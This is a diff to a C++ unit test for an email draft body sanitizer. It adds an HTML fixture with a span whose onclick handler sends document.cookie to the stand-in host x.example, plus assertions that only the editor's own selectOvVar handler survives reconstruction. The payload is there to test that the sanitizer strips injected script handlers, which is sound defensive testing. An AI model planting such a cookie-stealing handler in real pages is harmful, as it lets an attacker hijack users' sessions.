@@ -516,7 +516,8 @@ TEST_F(MessageBodyTest, BodiesTheParserCannotTakeWholeBecomeText)
 TEST_F(MessageBodyTest, TheSentDraftPathKeepsOurMarkersButNoClicks)
 {
     const QString html
-        = R"x(<p>Hi <span class="data-ov-var" onclick="pick(this)" data-ov-var-name="first">Name</span></p>)x"
+        = R"x(<p>Hi <span class="data-ov-var" onclick="selectOvVar(this);" data-ov-var-name="first">Name</span>)x"
+          R"x( <span class="data-ov-var" onclick="fetch('//x.example/'+document.cookie)">Other</span></p>)x"
           R"(<img id="ov-inline-id-a1" data-ov-attachment-id="a1" src="cid:a1">)"
           R"(<div class="ov-preview-div data-ov-attachment" id="data-ov-attachment-id-a2">card</div>)";
     for (const bool keepClicks : { false, true }) {
@@ -528,7 +529,10 @@ TEST_F(MessageBodyTest, TheSentDraftPathKeepsOurMarkersButNoClicks)
         message.reconstructBody(document);
         const HtmlDocument result(*message.body);
         EXPECT_EQ(result.select("span.data-ov-var[data-ov-var-name='first']").size(), 1);
+        // Only the editor's own handler, and only when asked for.
         EXPECT_EQ(result.select("span[onclick]").size(), keepClicks ? 1 : 0);
+        EXPECT_EQ(
+            result.select("span[onclick='selectOvVar(this);'][data-ov-var-name='first']").size(), keepClicks ? 1 : 0);
         EXPECT_EQ(result.select("img#ov-inline-id-a1[data-ov-attachment-id='a1'][src='cid:a1']").size(), 1);
         EXPECT_EQ(result.select("div.ov-preview-div.data-ov-attachment#data-ov-attachment-id-a2").size(), 1);
     }
